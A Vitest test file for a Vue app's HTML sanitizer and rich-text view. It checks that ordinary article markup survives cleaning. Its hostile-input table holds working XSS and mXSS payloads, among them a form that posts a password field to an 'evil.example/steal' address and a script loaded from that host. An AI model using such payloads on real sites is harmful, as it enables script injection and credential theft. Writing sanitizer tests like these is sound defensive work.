// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import { sanitizeHtml } from './sanitize'
import RichTextView from './RichTextView.vue'

/**
 * Used as one selector list. `svg` and `math` are not in the FORBID_TAGS of sanitize.ts: they are
 * dropped because its config allows the HTML profile alone.
 */
const FORBIDDEN_TAGS = 'script, style, iframe, frame, object, embed, form, input, button, textarea, select, meta, link, base, svg, math'

/** Everything a hostile payload could leave behind, as found in the parsed output. */
function dangers(html: string): string[] {
  // Parsing the cleaned string a second time is what exposes the mXSS cases, where markup that
  // looked harmless turns into other elements when it is read again.
  const box = document.createElement('div')
  box.innerHTML = html
  const found: string[] = []
  for (const el of box.querySelectorAll(FORBIDDEN_TAGS)) found.push(`<${el.tagName.toLowerCase()}>`)
  for (const el of box.querySelectorAll('*')) {
    for (const attr of el.getAttributeNames()) {
      // The prefix match covers every event handler without a list of them; the names beside it
      // are attributes that style, submit or load by themselves.
      if (/^on/i.test(attr) || ['style', 'srcset', 'formaction', 'action', 'xlink:href'].includes(attr)) found.push(`@${attr}`)
    }
    for (const attr of ['href', 'src']) {
      const v = el.getAttribute(attr)
      // The parser has already resolved character entities in the value, so an encoded scheme is
      // compared in its plain form. The colon right after `http` lets https addresses through, and
      // base64 PNG data is exempt because pictures may carry it.
      if (v !== null && /^\s*(javascript|data|vbscript|http):/i.test(v) && !/^data:image\/png;base64,/.test(v)) found.push(`${attr}=${v}`)
    }
  }
  return found
}

describe('sanitizeHtml', () => {
  // Pairs of test name and payload. The name fills the %s in the title below; only the payload
  // reaches the sanitizer.
  const hostile: [string, string][] = [
    ['script tag', '<p>hi</p><script>alert(1)</script>'],
    ['script with src', '<script src="https://evil.example/x.js"></script>'],
    ['img onerror', '<img src="x" onerror="alert(1)">'],
    ['upper-case handler', '<IMG SRC=x ONERROR=alert(1)>'],
    ['javascript: link', '<a href="javascript:alert(1)">go</a>'],
    ['obfuscated javascript: link', '<a href="jav&#x09;ascript:alert(1)">go</a>'],
    ['entity-encoded javascript: link', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">go</a>'],
    ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">go</a>'],
    ['plain http link elsewhere', '<a href="http://evil.example/">go</a>'],
    ['svg onload', '<svg onload="alert(1)"><circle r="5"/></svg>'],
    ['svg script', '<svg><script>alert(1)</script></svg>'],
    ['form and input', '<form action="https://evil.example/steal"><input name="pwd" type="password"><button formaction="https://evil.example">send</button></form>'],
    ['iframe', '<iframe src="https://evil.example/"></iframe>'],
    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
    ['style attribute', '<p style="position:fixed;top:0;left:0;width:100%;height:100%">cover</p>'],
    ['style element', '<style>body{display:none}</style><p>x</p>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
    ['base href', '<base href="https://evil.example/">'],
    ['srcset trick', '<img src="/ok.png" srcset="javascript:alert(1) 1x, https://evil.example/t.png 2x">'],
    ['data: svg picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
    ['mXSS through svg and style', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
    ['mXSS through math', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
    ['mXSS through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
    ['handler on a link', '<a href="https://ok.example/" onclick="alert(1)">ok</a>'],
    ['details ontoggle', '<details open ontoggle="alert(1)"><summary>x</summary></details>'],
  ]

  // Checks only what is absent, so an output emptied altogether would pass as well. The tests
  // after this one guard the other side: that ordinary content survives.
  it.each(hostile)('%s leaves nothing that runs', (_name, payload) => {
    expect(dangers(sanitizeHtml(payload))).toEqual([])
  })

  it('keeps ordinary article HTML', () => {
    const article =
      '<h2>会员规则</h2><p>第一条 <strong>积分</strong>可以<em>兑换</em>商品。</p>' +
      '<ul><li>每日签到</li><li>观看视频</li></ul><table><tbody><tr><td>等级</td><td>奖励</td></tr></tbody></table>' +
      '<p><img src="https://cdn.example.com/a.jpg" alt="说明" width="640" height="480"></p>' +
      '<p><img src="/media/goods/1.png"></p><blockquote>注意</blockquote><br><hr>'
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(article)
    expect(box.querySelector('h2')?.textContent).toBe('会员规则')
    expect(box.querySelector('strong')?.textContent).toBe('积分')
    expect(box.querySelectorAll('li')).toHaveLength(2)
    expect(box.querySelectorAll('td')).toHaveLength(2)
    expect(box.querySelector('blockquote')?.textContent).toBe('注意')
    const imgs = [...box.querySelectorAll('img')]
    // Addresses come out exactly as written: the sanitizer resolves a relative one against the
    // page's origin to judge it, but does not write the resolved form back.
    expect(imgs.map((i) => i.getAttribute('src'))).toEqual(['https://cdn.example.com/a.jpg', '/media/goods/1.png'])
    // These come from the hook in sanitize.ts, not from the article: it adds `loading` to each
    // picture and strips the 640 by 480 given for the first one.
    expect(imgs.every((i) => i.getAttribute('loading') === 'lazy' && !i.hasAttribute('width') && !i.hasAttribute('height'))).toBe(true)
    expect(imgs[0].getAttribute('alt')).toBe('说明')
  })

  // One row for each way a link is accepted: https on another host, a relative path, and an
  // absolute address on the page's own origin, which passes whatever its http or https scheme.
  it.each([
    ['https://shop.example.com/item?id=1', 'https://shop.example.com/item?id=1'],
    ['/pages/article', '/pages/article'],
    [`${window.location.origin}/help`, `${window.location.origin}/help`],
  ])('keeps the link %s and opens it outside', (href, kept) => {
    const box = document.createElement('div')
    // The link asks for `_self` so that the test shows the value being overwritten, not merely
    // filled in when missing.
    box.innerHTML = sanitizeHtml(`<a href="${href}" target="_self">link</a>`)
    const a = box.querySelector('a')!
    expect(a.getAttribute('href')).toBe(kept)
    expect(a.getAttribute('target')).toBe('_blank')
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
  })

  // None of these is https or on the page's own origin, which is all `safeLink` accepts; mailto
  // and ftp therefore lose their address too, though they run nothing.
  it.each(['javascript:alert(1)', 'data:text/html,x', 'http://evil.example/', 'mailto:a@b.c', 'ftp://x.example/'])(
    'drops the address of a link to %s but keeps its text',
    (href) => {
      const box = document.createElement('div')
      box.innerHTML = sanitizeHtml(`<a href="${href}">text</a>`)
      // Comparing with false also proves that the link element is still there: had it been
      // removed, the optional chain would give undefined and the test would fail.
      expect(box.querySelector('a')?.hasAttribute('href')).toBe(false)
      expect(box.textContent).toBe('text')
    },
  )

  it('keeps no class or id, so server HTML cannot borrow the app\'s styles', () => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml('<div class="van-overlay" id="app"><a class="van-button" id="x" href="https://evil.example/">领奖</a><p class="rich-text">说明</p></div>')
    // Mapping to `outerHTML` makes a failure print the offending elements instead of a bare count.
    expect([...box.querySelectorAll('[class], [id]')].map((el) => el.outerHTML)).toEqual([])
    // The address stays because https is accepted on any host; this case is about borrowed looks,
    // not about where a link leads.
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://evil.example/')
    expect(box.textContent).toBe('领奖说明')
  })

  // Attributes that fetch or submit to an address of their own, past the href/src check, and that
  // DOMPurify's HTML profile would otherwise keep (ping, formaction and SVG it drops by itself).
  it.each([
    ['srcset', '<img src="https://cdn.example.com/a.jpg" srcset="https://evil.example/t.gif 1x">'],
    ['sizes', '<img src="https://cdn.example.com/a.jpg" sizes="(min-width: 1px) 100vw">'],
    ['background', '<table background="https://evil.example/t.gif"><tr><td>x</td></tr></table>'],
    ['poster', '<video poster="https://evil.example/t.gif"></video>'],
    ['action', '<div action="https://evil.example/">x</div>'],
  ])('drops %s', (attr, html) => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(html)
    // Looks at every element left for the attribute under test, so a case also passes when the
    // element that carried it was dropped whole.
    expect([...box.querySelectorAll('*')].filter((el) => el.hasAttribute(attr)).map((el) => el.tagName)).toEqual([])
  })

  it('keeps raster data pictures', () => {
    const src = 'data:image/png;base64,iVBORw0KGgo='
    // The address contains no character that is escaped when HTML is written out, so it can be
    // searched for verbatim in the returned string.
    expect(sanitizeHtml(`<img src="${src}">`)).toContain(src)
  })

  // All three are falsy and return before the purifier is created.
  it.each([[''], [null], [undefined]])('turns %s into an empty string', (v) => {
    expect(sanitizeHtml(v)).toBe('')
  })
})

describe('RichTextView', () => {
  it('does not let a description dressed as the app\'s overlay cover the page', () => {
    // The app's own overlay style, as the page has it.
    const style = document.createElement('style')
    style.textContent = '.van-overlay { position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 2000 }'
    document.head.append(style)
    try {
      // The view must be attached to the document: the stylesheet added to the head applies to
      // connected elements only, and a detached mount would prove nothing about positions.
      const wrapper = mount(RichTextView, {
        props: { content: '<div class="van-overlay"><a href="https://evil.example/">点击领取</a></div>' },
        attachTo: document.body,
      })
      // Inspects the descendants of the component's root, not the root itself, and asks for the
      // computed position, so a rule that reached them through any selector would show.
      const placed = [...wrapper.element.querySelectorAll('*')].filter((el) => getComputedStyle(el).position !== 'static')
      expect(placed.map((el) => el.outerHTML)).toEqual([])
      // Shows that the content was really rendered, so the empty list above is not the result of
      // an empty view.
      expect(wrapper.find('a').text()).toBe('点击领取')
      wrapper.unmount()
    } finally {
      // Runs even when an expectation throws; otherwise the overlay rule would stay in the shared
      // document and affect the tests that follow.
      style.remove()
    }
  })

  it('renders only the cleaned HTML', () => {
    const wrapper = mount(RichTextView, {
      props: { content: '<p onclick="x()">规则</p><img src="/media/a.png" onerror="x()"><script>x()</script>' },
    })
    const html = wrapper.html()
    // The exact match also shows that the script's source did not survive as visible text once its
    // tag was gone.
    expect(wrapper.text()).toBe('规则')
    expect(html).not.toMatch(/onclick|onerror|<script/)
    // The given picture has no `loading` attribute, so finding one proves that the component
    // passed its content through `sanitizeHtml`.
    expect(wrapper.find('img').attributes('loading')).toBe('lazy')
  })
})
